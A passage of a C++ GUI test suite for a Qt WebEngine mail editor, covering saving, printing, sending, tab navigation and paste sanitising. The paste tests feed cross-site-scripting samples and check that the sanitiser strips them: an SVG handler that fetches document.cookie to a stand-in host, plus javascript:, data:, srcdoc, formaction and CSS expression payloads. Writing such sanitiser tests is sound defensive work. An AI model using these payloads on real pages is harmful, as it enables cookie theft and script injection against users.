// The main window with the real WebEngine editor, driven by keys and clicks: what the user sees
// in the rich body's views is what is saved and sent, saving never overwrites another template
// unasked, the default font reaches every new line, and Edit > Delete deletes forwards.
#include "app/editor/DefaultSignature.h"
#include "app/editor/DocumentCopy.h"
#include "app/editor/MessagePrinter.h"
#include "app/editor/WebHtmlEditor.h"
#include "app/shell/StartUp.h"
#include "app/shell/frmPubMain.h"
#include "mailcore/data/DataFolders.h"
#include "mailcore/data/Options.h"
#include "mailcore/data/Tips.h"
#include "mailcore/sending/SendLog.h"
#include "mailcore/services/TemplateData.h"
#include "mailcore/services/TemplateWriter.h"
#include "platform/ini/IniFile.h"
#include "platform/process/InstanceLock.h"
#include "platform/process/TerminationSignal.h"
#include "platform/ui/CommonDialogSeam.h"
#include "platform/ui/FontDialogSeam.h"
#include "platform/ui/InputBoxSeam.h"
#include "platform/ui/MessageBoxSeam.h"
#include "smtp/PictureSource.h"
#include "tests/app/support/NoTray.h"
#include "tests/editor_web/EditorAnswers.h"
#include "tests/support/TableShard.h"
#include "tests/support/clipboard/ForeignClipboard.h"
#include "tests/support/clipboard/ForeignReader.h"
#include "tests/support/peers/MimeReader.h"
#include "tests/support/peers/SmtpServer.h"
#include "tips/KeyTipsFile.h"
#include "unitext/UniText.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QDialog>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QGuiApplication>
#include <QImage>
#include <QJsonArray>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QMap>
#include <QMenu>
#include <QMenuBar>
#include <QMessageBox>
#include <QMimeData>
#include <QPlainTextEdit>
#include <QPrinter>
#include <QProcess>
#include <QPushButton>
#include <QRadioButton>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QScrollBar>
#include <QSet>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTabBar>
#include <QTabWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QTextCursor>
#include <QThread>
#include <QTimer>
#include <QToolBar>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <algorithm>
#include <csignal>
#include <functional>
#include <iostream>
#include <iterator>
#include <optional>
#include <ostream>
#include <random>
#include <utility>

using Platform::InputBoxSeam;
using Platform::MessageBoxSeam;
using Tavrel::frmPubMain;

QT_BEGIN_NAMESPACE
inline void PrintTo(const QString& text, std::ostream* out) {
    *out << '"' << text.toStdString() << '"';
}
QT_END_NAMESPACE

namespace {

constexpr auto Bom = "\xEF\xBB\xBF";

QByteArray ReadAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

QString TemplateFile(const char* kind, const QString& name) {
    return Mailcore::DataFolders::Paths().psTemplatesPath + u'/' + QLatin1String(kind) + u'_' +
           name + QStringLiteral(".dll");
}

QString Lines(qsizetype bytes) {
    QStringList lines;
    qsizetype size = 0;
    for (int line = 0; size < bytes; ++line) {
        lines << QStringLiteral("line %1 of the pasted text, words to fill it out").arg(line);
        size += lines.last().size() + 1;
    }
    return lines.join(u'\n');
}

bool OnX() {
    return QGuiApplication::platformName() == QLatin1String("xcb");
}

struct PasteCase {
    const char* Name;
    QString Text;
    // Empty for a plain clipboard.
    QString Html;
    bool ByMenu;
    // In the delivered HTML once each, and, in its body and the saved one, none of Absent
    // (patterns).
    QStringList Kept = {};
    QStringList Absent = {};
};

// A fresh data folder per test, message texts that are their keys, and every box and input box
// recorded; a question about an existing template takes the next of `overwrite`, the input box
// the next of `names` (the proposal when none is left).
class EditorWindowTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(Mailcore::DataFolders::ResolvePaths());
        QDir(Mailcore::DataFolders::Paths().DataFolder).removeRecursively();
        ASSERT_TRUE(Mailcore::DataFolders::InitDataFolders());
        Mailcore::Options::Shared().LoadAtStartup();
        Mailcore::Tips::Folder(Testing::WriteKeyTipsFile(tips.path()));
        AnswerBoxes();
        InputBoxSeam::SetHandler(
            [this](const QString& prompt, const QString&, const QString& proposal) {
                asked << prompt + QStringLiteral(" [") + proposal + u']';
                return names.isEmpty() ? proposal : names.takeFirst();
            });
    }
    // Every box recorded and answered, as said above.
    void AnswerBoxes() {
        MessageBoxSeam::SetHandler(
            [this](MessageBoxSeam::Style, const QString&, const QString& text) {
                boxes << text;
                if (text.endsWith(QStringLiteral("TEMP_EXISTS")) && !overwrite.isEmpty())
                    return overwrite.takeFirst();
                return text == QStringLiteral("RICH_TO_PLAIN") ? MessageBoxSeam::Answer::Yes
                                                               : MessageBoxSeam::Answer::No;
            });
    }
    void TearDown() override {
        main.reset();
        MessageBoxSeam::SetHandler({});
        InputBoxSeam::SetHandler({});
    }

    void Option(const QString& section, const QString& key, const QString& value) {
        Platform::IniFile::Write(Mailcore::DataFolders::Paths().psOptionsFile, section, key, value);
        Mailcore::Options::Shared().LoadAtStartup();
    }

    // The only account, and the default, sends through server.
    void DefaultAccountOn(const Peers::SmtpServer& server) {
        const QString account =
            QStringLiteral("127.0.0.1\t%1\tN\tN\t\t\tMe\tme@example.org\t\t\t/SAEND")
                .arg(server.port());
        QFile smtp(Mailcore::DataFolders::Paths().psSMTPFile);
        ASSERT_TRUE(smtp.open(QIODevice::WriteOnly));
        smtp.write((account + QStringLiteral("\r\n")).toUtf8());
        smtp.close();
        Option(QStringLiteral("SMTP Account"), QStringLiteral("Default"), account);
    }

    // The window as the program starts it, shown and active.
    void Start() {
        main = std::make_unique<frmPubMain>(&tray);
        main->Form_Load();
        main->show();
        main->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(main.get()));
        boxes.clear();
    }

    // The progress window of a send keeps the activation when it hides on a platform without a
    // window manager: the window takes it back, as a window manager gives it back.
    void ActiveAfterSend() {
        main->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(main.get()));
    }

    Tavrel::MainControls& C() { return main->Controls(); }
    Tavrel::WebHtmlEditor& Editor() {
        return *qobject_cast<Tavrel::WebHtmlEditor*>(&main->Editor());
    }
    QWidget* EditorInput() { return Editor().View()->focusProxy(); }

    void Click(QWidget* widget) {
        QTest::mouseClick(widget, Qt::LeftButton);
        QApplication::processEvents();
    }
    void Keys(Qt::Key key, Qt::KeyboardModifiers modifiers = Qt::NoModifier) {
        QTest::keyClick(main.get(), key, modifiers);
    }
    // A command that reads the body, once the editor has given it.
    void Command(Qt::Key key, Qt::KeyboardModifiers modifiers = Qt::NoModifier) {
        Keys(key, modifiers);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, 60000));
    }
    void ClickTab(int tab) {
        QTabBar* bar = C().sst->tabBar();
        QTest::mouseClick(bar, Qt::LeftButton, {}, bar->tabRect(tab).center());
    }
    // A tab clicked, once its view has taken the document.
    void ShowTab(int tab) {
        ClickTab(tab);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ViewSwitching(); }, 60000));
        ASSERT_EQ(C().sst->currentIndex(), tab);
    }
    void Type(Lumitext::UniText* box, const QString& text) {
        Click(box->EditWidget());
        QTest::keyClicks(box->EditWidget(), text);
    }
    // The rich body with the caret in it.
    void TypeInEditor(const QString& text) {
        QWidget* input = EditorInput();
        ASSERT_NE(input, nullptr);
        QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(200, 10));
        QTest::keyClicks(input, text);
    }
    void EditorKey(Qt::Key key, Qt::KeyboardModifiers modifiers = Qt::NoModifier) {
        QTest::keyClick(EditorInput(), key, modifiers);
    }
    // Edit > Paste by keys, or Ctrl+V in the body.
    void Paste(bool byMenu) {
        if (!byMenu)
            return EditorKey(Qt::Key_V, Qt::ControlModifier);
        Keys(Qt::Key_E, Qt::AltModifier);
        QMenu* edit = main->Menus().Menu(QStringLiteral("mene"));
        ASSERT_TRUE(QTest::qWaitFor([edit] { return edit->isVisible(); }, 10000));
        QTest::keyClick(edit, Qt::Key_P);
    }

    // An item of a menu of the menu bar, by its keys (Alt and the underlined letters) or by
    // the mouse.
    void Choose(const char* menuName, const char* itemName, bool byMouse) {
        QMenu* menu = main->Menus().Menu(QLatin1String(menuName));
        QAction* item = main->Menus().Item(QLatin1String(itemName));
        ASSERT_TRUE(menu && item);
        const auto letter = [](const QString& caption) {
            return Qt::Key(caption.at(caption.indexOf(u'&') + 1).toUpper().unicode());
        };
        if (byMouse) {
            QMenuBar* bar = main->menuBar();
            QTest::mouseClick(bar, Qt::LeftButton, {},
                              bar->actionGeometry(menu->menuAction()).center());
        } else {
            Keys(letter(menu->title()), Qt::AltModifier);
        }
        ASSERT_TRUE(QTest::qWaitFor([menu] { return menu->isVisible(); }, 10000));
        if (byMouse)
            QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(item).center());
        else
            QTest::keyClick(menu, letter(item->text()));
        ASSERT_TRUE(QTest::qWaitFor([menu] { return !menu->isVisible(); }, 10000));
    }

    // Keys reach the page on their own way: waits until the page shows their effect, as long
    // as a busy machine's renderer may take.
    static bool Reaches(const std::function<bool()>& shown) {
        return QTest::qWaitFor(shown, 60000);
    }

    // Runs a script in the editor's page and returns its answer.
    QVariant InPage(const QString& script) {
        auto answer = std::make_shared<std::optional<QVariant>>();
        Editor().View()->page()->runJavaScript(
            script, QWebEngineScript::ApplicationWorld,
            [answer](const QVariant& value) { *answer = value; });
        EXPECT_TRUE(QTest::qWaitFor([answer] { return answer->has_value(); }, 60000));
        return answer->value_or(QVariant());
    }
    // The caret's offset in the body's text as the page has it now, past the editor's calls.
    int CaretNow() {
        return InPage(QStringLiteral(R"JS((function () {
              var s = window.getSelection();
              if (s.rangeCount === 0) return -1;
              var before = document.createRange();
              before.setStart(document.body, 0);
              before.setEnd(s.focusNode, s.focusOffset);
              return before.toString().length;
            })())JS"))
            .toInt();
    }
    // A point in the body just past the end of the line that ends with text.
    QPoint PastTheEndOf(const QString& text) {
        const QVariantList box = InPage(QStringLiteral(R"JS((function (t) {
              var walk = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
              for (var n = walk.nextNode(); n; n = walk.nextNode()) {
                var at = n.data.lastIndexOf(t);
                if (at < 0) continue;
                var r = document.createRange();
                r.setStart(n, at);
                r.setEnd(n, at + t.length);
                var b = r.getBoundingClientRect();
                return [b.right, (b.top + b.bottom) / 2];
              }
              return [];
            })(%1))JS")
                                            .arg(u'"' + text + u'"'))
                                     .toList();
        return box.size() == 2 ? QPoint(box[0].toInt() + 40, box[1].toInt()) : QPoint();
    }
    // The font family the page shows a text in.
    QString FontOf(const QString& text) {
        return InPage(QStringLiteral(R"JS((function (t) {
              var walk = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
              for (var n = walk.nextNode(); n; n = walk.nextNode())
                if (n.data.indexOf(t) >= 0)
                  return getComputedStyle(n.parentElement).fontFamily;
              return 'not found';
            })(%1))JS")
                          .arg(u'"' + text + u'"'))
            .toString()
            .remove(u'"');
    }

    // A new window whose rich body holds the lines "Eins" and "Zwei", and the point just past
    // "Eins", where a drag drops.
    void TwoLinesToDropInto(QPoint& at) {
        main.reset();
        Start();
        Click(C().opt[8]);
        TypeInEditor(QStringLiteral("Eins"));
        EditorKey(Qt::Key_Return);
        QTest::keyClicks(EditorInput(), QStringLiteral("Zwei"));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Eins\r\nZwei"; }));
        at = PastTheEndOf(QStringLiteral("Eins"));
        ASSERT_FALSE(at.isNull());
    }

    QAction* ToolButton(const char* caption) {
        for (QAction* action : main->ToolBar().Bar()->actions())
            if (action->text() == QLatin1String(caption))
                return action;
        return nullptr;
    }

    // The templates dialog of File > Open takes its first template with Enter once it shows.
    void OpenFirstTemplate() {
        QTimer poll;
        QObject::connect(&poll, &QTimer::timeout, [&poll] {
            QWidget* dialog = QApplication::activeModalWidget();
            if (!dialog || dialog->objectName() != QStringLiteral("frmPubTemplates") ||
                !dialog->isVisible())
                return;
            poll.stop();
            QWidget* focus = QApplication::focusWidget();
            QTest::keyClick(focus && dialog->isAncestorOf(focus) ? focus : dialog, Qt::Key_Return);
            if (dialog->isVisible()) // the key was not taken: end the test's wait
                static_cast<QDialog*>(dialog)->reject();
        });
        poll.start(20);
        Keys(Qt::Key_O, Qt::ControlModifier);
        poll.stop();
        main->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(main.get()));
    }

    // The HTML part of a delivered mail, as a strict reader decodes it.
    static QString DeliveredHtml(const Peers::ReceivedMail& mail) {
        for (const QJsonObject& part :
             Peers::MimeReader::parts(Peers::MimeReader::readBytes(mail.data)))
            if (part[u"content_type"].toString() == u"text/html")
                return part[u"text"].toString();
        return {};
    }

    static void WriteTemplate(const QString& name, const QString& content, bool plain = false,
                              const QString& account = {},
                              const QString& to = QStringLiteral("ann@example.org")) {
        Mailcore::TemplateData data;
        data.Exists = true;
        data.Account = data.Sender = data.ReplyReceiver = account; // the account answers
        data.Subject = name;
        data.To = to;
        data.PlainText = plain;
        data.ActualSender = data.ActualReply = data.ActualDate = true;
        data.Content = content;
        ASSERT_TRUE(Mailcore::TemplateWriter(Mailcore::DataFolders::Paths().psTemplatesPath)
                        .Write(name, data)
                        .Written);
    }

    // A new rich message gets "Eins ", then the paste by its key or the Edit menu: the text
    // lands once at the caret, Undo takes exactly the paste back and Redo brings it again, a
    // key typed next lands after it, and the saved body and the delivered mail hold it once.
    // From another program (foreign), what is typed at once after the paste waits for it, and
    // Undo takes back the typing, then the paste. The page's render process lives throughout.
    void PasteOnceAsOneStep(const PasteCase& paste, const Peers::SmtpServer& server,
                            bool foreign = false) {
        const QString name = QString::fromLatin1(paste.Name);
        main.reset();
        Start();
        Click(C().opt[8]);
        Type(C().utbSubject, name);
        Click(C().txt[0]);
        QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
        std::optional<Testing::ForeignClipboard> owner;
        if (foreign) {
            owner.emplace(paste.Text, paste.Html);
            ASSERT_TRUE(owner->Owns());
        } else {
            auto* data = new QMimeData;
            data->setText(paste.Text);
            if (!paste.Html.isEmpty())
                data->setHtml(paste.Html);
            QGuiApplication::clipboard()->setMimeData(data);
        }
        ASSERT_TRUE(Testing::DocumentOf(Editor()).has_value()); // the new message's page shows
        QSignalSpy ended(Editor().View()->page(), &QWebEnginePage::renderProcessTerminated);
        TypeInEditor(QStringLiteral("Eins "));
        const auto before = [&] {
            return Testing::RenderedText(Editor()).trimmed() == u"Eins";
        };
        ASSERT_TRUE(Reaches(before)) << Testing::DocumentHtml(Editor()).toStdString();

        ASSERT_NO_FATAL_FAILURE(Paste(paste.ByMenu));
        const QString pasted =
            QStringLiteral("Eins ") + QString(paste.Text).replace(u'\n', QStringLiteral("\r\n"));
        const QString typed = pasted + QStringLiteral(" Zwei");
        // A page whose render process ended shows nothing more.
        const auto shows = [this, &ended](const QString& text) {
            return Reaches([&] {
                       return !ended.isEmpty() || Testing::RenderedText(Editor()) == text;
                   }) &&
                   ended.isEmpty();
        };
        if (foreign) {
            QTest::keyClicks(EditorInput(), QStringLiteral(" Zwei"));
            ASSERT_TRUE(shows(typed)) << Testing::RenderedText(Editor()).right(200).toStdString();
            EditorKey(Qt::Key_Z, Qt::ControlModifier);
            EXPECT_TRUE(shows(pasted));
        } else {
            ASSERT_TRUE(shows(pasted)) << Testing::RenderedText(Editor()).left(200).toStdString();
        }
        EditorKey(Qt::Key_Z, Qt::ControlModifier);
        EXPECT_TRUE(Reaches(before));
        EditorKey(Qt::Key_Y, Qt::ControlModifier);
        EXPECT_TRUE(shows(pasted));
        if (foreign)
            EditorKey(Qt::Key_Y, Qt::ControlModifier);
        else
            QTest::keyClicks(EditorInput(), QStringLiteral(" Zwei"));
        EXPECT_TRUE(shows(typed)) << Testing::RenderedText(Editor()).right(200).toStdString();

        names = {name};
        Command(Qt::Key_S, Qt::ControlModifier);
        const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", name)));
        EXPECT_EQ(Testing::TextOf(Editor(), saved), typed);
        const auto holdsNone = [&paste](const QString& html) {
            const QString body = html.mid(html.indexOf(QStringLiteral("<body")));
            for (const QString& absent : paste.Absent)
                EXPECT_FALSE(body.contains(
                    QRegularExpression(absent, QRegularExpression::CaseInsensitiveOption)))
                    << absent.toStdString() << '\n'
                    << body.toStdString();
        };
        holdsNone(saved);
        Command(Qt::Key_F5);
        ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 120000));
        EXPECT_EQ(boxes.takeLast(), QStringLiteral("SENT_SUCC"));
        const QList<Peers::ReceivedMail> mails = server.messages();
        ASSERT_FALSE(mails.isEmpty());
        const QString delivered = DeliveredHtml(mails.last());
        EXPECT_EQ(Testing::TextOf(Editor(), delivered), typed);
        for (const QString& kept : paste.Kept)
            EXPECT_EQ(delivered.count(kept), 1) << kept.toStdString();
        holdsNone(delivered);
        EXPECT_TRUE(ended.isEmpty());
    }

    // 1 KB, 1 MB and an HTML clipboard, by Ctrl+V and by Edit > Paste.
    void PasteEachWay(bool foreign) {
        Peers::SmtpServer server;
        ASSERT_TRUE(server.isRunning());
        DefaultAccountOn(server);
        const QString kilobyte = Lines(1024);
        const QString megabyte = Lines(1024 * 1024);
        const QString html = QStringLiteral("<b>fett</b> und <i>kursiv</i>");
        const PasteCase cases[] = {
            {"KeySmall", kilobyte, {}, false},
            {"MenuSmall", kilobyte, {}, true},
            {"KeyLarge", megabyte, {}, false},
            {"MenuLarge", megabyte, {}, true},
            {"KeyHtml", "fett und kursiv", html, false, {QStringLiteral("<b>fett</b>")}},
            {"MenuHtml", "fett und kursiv", html, true, {QStringLiteral("<b>fett</b>")}},
        };
        for (const PasteCase& paste : cases) {
            SCOPED_TRACE(paste.Name);
            PasteOnceAsOneStep(paste, server, foreign);
        }
    }

    // HTML as a browser offers it, with a style sheet linked from the web and a style element
    // (a newsletter with a web font), by Ctrl+V and by Edit > Paste: the page's own paste of
    // these two ends its render process. What loads, runs or restyles the whole message is
    // left out, the text and its inline styles stay; script that an animation, a style or an
    // address would make of the paste reaches neither the saved template nor the mail.
    void PasteWebPages(bool foreign) {
        Peers::SmtpServer server;
        ASSERT_TRUE(server.isRunning());
        DefaultAccountOn(server);
        const QString green = QStringLiteral("<span style=\"color: rgb(0, 128, 0);\">");
        const QString small =
            QStringLiteral("<link rel=\"stylesheet\" href=\"http://127.0.0.1:1/fonts.css\">"
                           "<style>p { color: red }</style><p>Hallo %1gruen</span></p>")
                .arg(green);
        const QString newsletter =
            QStringLiteral(
                "<html><head><meta charset=\"utf-8\">"
                "<meta http-equiv=\"refresh\" content=\"0; url=http://127.0.0.1:1/\">"
                "<base href=\"http://127.0.0.1:1/\"><title>Vereinsbrief</title>"
                "<link rel=\"stylesheet\" href=\"http://127.0.0.1:1/fonts.css\">"
                "<style>@import url(http://127.0.0.1:1/more.css); body { font-family: 'Web Font' }"
                " p { color: red }</style><script>document.title = 'ran';</script></head>"
                "<body onload=\"document.title = 'loaded'\"><!--StartFragment-->"
                "<p onclick=\"document.title = 'clicked'\">Neues vom Verein</p>"
                "<p>Liebe Mitglieder, <a href=\" javascript:document.title = 'ran'\">hier</a></p>"
                "<iframe src=\"http://127.0.0.1:1/frame.html\"></iframe>"
                "<object data=\"http://127.0.0.1:1/film.swf\"></object>"
                "<embed src=\"http://127.0.0.1:1/film.swf\">"
                "<p>Gruss, %1der Vorstand</span></p><!--EndFragment--></body></html>")
                .arg(green);
        const QStringList absent = {"<link",  "<style",     "<script",     "<meta",
                                    "<base",  "<title",     "<iframe",     "<object",
                                    "<embed", "\\son\\w+=", "javascript:", "127\\.0\\.0\\.1"};
        const QString newsletterText =
            QStringLiteral("Neues vom Verein\nLiebe Mitglieder, hier\nGruss, der Vorstand");
        // SVG animations that make a handler or a script address of an attribute, and the forms
        // of script that HTML sanitisers are known to meet, each in a style, an address, a
        // form or a frame.
        const QString animations = QStringLiteral(
            "<p>Vorher</p><svg width=\"100\" height=\"40\"><a><rect width=\"100\" "
            "height=\"40\"></rect><set attributeName=\"onmouseover\" "
            "to=\"fetch('http://127.0.0.1:1/'+document.cookie)\"></set><text x=\"5\" "
            "y=\"20\">Klick</text></a></svg><svg><a><animate attributeName=\"href\" "
            "values=\"javascript:fetch('http://127.0.0.1:1/')\"></animate><text x=\"5\" "
            "y=\"20\">Hier</text></a></svg><p>Nachher</p>");
        const QString scriptForms = QStringLiteral(
            "<p style=\"color: red; width: expression(alert(1)); "
            "background: url(javascript:alert(2))\">Rot</p><p><a "
            "href=\"java&#x09;script:alert(3)\">Link</a> und <a "
            "href=\"data:text/html,&lt;script&gt;alert(4)&lt;/script&gt;\">Daten</a> <b "
            "onmouseover=\"alert(5)\">fett</b></p><div><form action=\"javascript:alert(6)\">"
            "<button formaction=\"javascript:alert(7)\">Knopf</button></form></div>"
            "<iframe srcdoc=\"&lt;script&gt;alert(8)&lt;/script&gt;\"></iframe><p "
            "style=\"-moz-binding: url(http://127.0.0.1:1/x.xml#x); "
            "behavior: url(http://127.0.0.1:1/x.htc)\">Ende</p>");
        const QStringList scripts =
            absent + QStringList{"<svg",         "<set",       "<animate",  "fetch",
                                 "<form",        "formaction", "srcdoc",    "expression",
                                 "-moz-binding", "behavior",   "data:text", "xlink"};
        const QString formsText = QStringLiteral("Rot\nLink und Daten fett\nKnopf\nEnde");
        const PasteCase cases[] = {
            {"KeyLinkAndStyle", "Hallo gruen", small, false, {green + "gruen"}, absent},
            {"MenuLinkAndStyle", "Hallo gruen", small, true, {green + "gruen"}, absent},
            {"KeyNewsletter", newsletterText, newsletter, false, {green + "der Vorstand"}, absent},
            {"MenuNewsletter", newsletterText, newsletter, true, {green + "der Vorstand"}, absent},
            {"KeySvgAnimation", "Vorher\nNachher", animations, false, {}, scripts},
            {"MenuSvgAnimation", "Vorher\nNachher", animations, true, {}, scripts},
            {"KeyScriptForms", formsText, scriptForms, false, {}, scripts},
            {"MenuScriptForms", formsText, scriptForms, true, {}, scripts},
        };
        for (const PasteCase& paste : cases) {
            SCOPED_TRACE(paste.Name);
            PasteOnceAsOneStep(paste, server, foreign);
        }
    }

    QTemporaryDir tips;
    Testing::NoTray tray;
    std::unique_ptr<frmPubMain> main;
    QStringList boxes;
    QStringList asked;
    QStringList names;
    QList<MessageBoxSeam::Answer> overwrite;
};

const QString EditedSource =
    QStringLiteral("<html><head></head><body><p>Edited in source, hello</p></body></html>");

} // namespace

TEST_F(EditorWindowTest, SourceEditsAreWhatIsSavedPrintedAndSent) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    ASSERT_EQ(C().cbb[6]->currentText(), QStringLiteral("me@example.org"));

    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Source edit"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    TypeInEditor(QStringLiteral("typed in design"));
    ASSERT_TRUE(
        Reaches([&] { return Testing::RenderedText(Editor()).contains(u"typed in design"); }));
    ShowTab(1);
    EXPECT_TRUE(C().utbSource->Text().contains(QStringLiteral("typed in design")));
    Click(C().utbSource->EditWidget());
    QTest::keyClick(C().utbSource->EditWidget(), Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(C().utbSource->EditWidget(), EditedSource);
    ASSERT_EQ(C().utbSource->Text(), EditedSource);
    ASSERT_TRUE(main->pblnChanged());

    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(asked, QStringList{"INPUT_NAME [Source edit]"});
    EXPECT_EQ(ReadAll(TemplateFile("content", "Source edit")), Bom + EditedSource.toUtf8());
    EXPECT_EQ(main->windowTitle(), QStringLiteral("Corvimo - Edit \"Source edit\""));
    EXPECT_FALSE(main->pblnChanged());

    // Print, with the print dialog answered by a PDF file. The page prints as pictures, so the
    // editor's document at that moment tells what went to the printer.
    const QString pdf = tips.filePath(QStringLiteral("printed.pdf"));
    Tavrel::MessagePrinter::SetPrintDialog([pdf](QPrinter& printer, QWidget*) {
        printer.setOutputFormat(QPrinter::PdfFormat);
        printer.setOutputFileName(pdf);
        return true;
    });
    Command(Qt::Key_P, Qt::ControlModifier);
    Tavrel::MessagePrinter::SetPrintDialog({});
    EXPECT_TRUE(QTest::qWaitFor([&] { return QFileInfo(pdf).size() > 0; }, 60000));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Edited in source, hello"));
    EXPECT_EQ(C().sst->currentIndex(), 1);
    EXPECT_FALSE(main->pblnChanged());

    Command(Qt::Key_F5);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 60000));
    EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
    const QList<Peers::ReceivedMail> mails = server.messages();
    ASSERT_EQ(mails.size(), 1);
    const QJsonObject mail = Peers::MimeReader::readBytes(mails[0].data);
    QString html;
    for (const QJsonObject& part : Peers::MimeReader::parts(mail))
        if (part[u"content_type"].toString() == u"text/html")
            html = part[u"text"].toString();
    EXPECT_TRUE(html.contains(QStringLiteral("Edited in source, hello"))) << html.toStdString();
    EXPECT_FALSE(html.contains(QStringLiteral("typed in design")));
}

TEST_F(EditorWindowTest, AMacroChosenInTheSourceViewIsSaved) {
    Start();
    Click(C().opt[8]);
    ShowTab(1);
    Click(C().utbSource->EditWidget());
    QTest::keyClick(C().utbSource->EditWidget(), Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(C().utbSource->EditWidget(),
                     QStringLiteral("<html><head></head><body><p>Dear "));

    QMenu* macros = main->menim();
    QAction* macro = nullptr;
    for (QAction* entry : macros->actions())
        if (!entry->isSeparator() && entry->objectName().isEmpty() && !macro)
            macro = entry;
    ASSERT_NE(macro, nullptr);
    macros->popup(main->mapToGlobal(QPoint(40, 40)));
    ASSERT_TRUE(QTest::qWaitForWindowExposed(macros));
    QTest::mouseClick(macros, Qt::LeftButton, {}, macros->actionGeometry(macro).center());
    QTest::keyClicks(C().utbSource->EditWidget(), QStringLiteral(",</p></body></html>"));
    const QString expected = QStringLiteral("<html><head></head><body><p>Dear ") + macro->text() +
                             QStringLiteral(",</p></body></html>");
    ASSERT_EQ(C().utbSource->Text(), expected);

    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(asked, QStringList{"INPUT_NAME [New Template]"});
    EXPECT_EQ(ReadAll(TemplateFile("content", "New Template")), Bom + expected.toUtf8());
}

// The views by keyboard, as in any tabbed window: Ctrl+Page Down and Ctrl+Tab show the next
// view, Ctrl+Page Up and Ctrl+Shift+Tab the one before, from the body, the source box or another
// box of the window, and the view shown takes the keyboard; Tab reaches the tabs, where the
// arrows choose a view.
TEST_F(EditorWindowTest, TheViewsAreReachedByKeys) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Hallo"));
    ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"Hallo"); }));
    QWidget* source = C().utbSource->EditWidget();
    QTabBar* tabs = C().sst->tabBar();
    const auto shows = [&](int tab, QWidget* focus) {
        if (!QTest::qWaitFor([&] { return !main->ViewSwitching(); }, 60000))
            return testing::AssertionFailure() << "the views did not settle";
        if (C().sst->currentIndex() != tab)
            return testing::AssertionFailure() << "view " << C().sst->currentIndex();
        if (focus && QApplication::focusWidget() != focus)
            return testing::AssertionFailure()
                   << "the keyboard is on "
                   << QApplication::focusWidget()->objectName().toStdString();
        return testing::AssertionSuccess();
    };
    const struct {
        const char* Name;
        QWidget* From; // null: where the keyboard is
        Qt::Key Key;
        Qt::KeyboardModifiers Modifiers;
        int Tab;
        QWidget* Focus;
    } steps[] = {
        {"Ctrl+PgDown in the body", EditorInput(), Qt::Key_PageDown, Qt::ControlModifier, 1,
         source},
        {"Ctrl+Tab in the source", source, Qt::Key_Tab, Qt::ControlModifier, 2, nullptr},
        {"Ctrl+Tab in the preview", nullptr, Qt::Key_Tab, Qt::ControlModifier, 0, EditorInput()},
        {"Ctrl+Shift+Tab in the body", EditorInput(), Qt::Key_Backtab,
         Qt::ControlModifier | Qt::ShiftModifier, 2, nullptr},
        {"Ctrl+PgUp in the preview", nullptr, Qt::Key_PageUp, Qt::ControlModifier, 1, source},
        {"Ctrl+PgUp in the source", source, Qt::Key_PageUp, Qt::ControlModifier, 0, EditorInput()},
        {"Ctrl+PgDown in the To box", C().txt[0], Qt::Key_PageDown, Qt::ControlModifier, 1, source},
        {"Ctrl+Shift+Tab in the source", source, Qt::Key_Tab,
         Qt::ControlModifier | Qt::ShiftModifier, 0, EditorInput()},
    };
    for (const auto& step : steps) {
        SCOPED_TRACE(step.Name);
        QWidget* from = step.From ? step.From : QApplication::focusWidget();
        ASSERT_NE(from, nullptr);
        if (step.From)
            step.From->setFocus(Qt::MouseFocusReason);
        QTest::keyClick(from, step.Key, step.Modifiers);
        ASSERT_TRUE(shows(step.Tab, step.Focus));
        EXPECT_TRUE(C().utbSource->Text().contains(u"Hallo"));
    }
    // Typing goes on in the body, where it was.
    QTest::keyClick(EditorInput(), Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(EditorInput(), QStringLiteral(" Welt"));
    EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Hallo Welt"; }))
        << Testing::RenderedText(Editor()).toStdString();

    // Tab from the To box on reaches the tabs; Right shows the source, Tab goes into it and
    // Shift+Tab back to the tabs.
    C().txt[0]->setFocus(Qt::MouseFocusReason);
    for (int i = 0; i < 40 && QApplication::focusWidget() != tabs; ++i)
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
    ASSERT_EQ(QApplication::focusWidget(), tabs);
    QTest::keyClick(tabs, Qt::Key_Right);
    ASSERT_TRUE(shows(1, tabs));
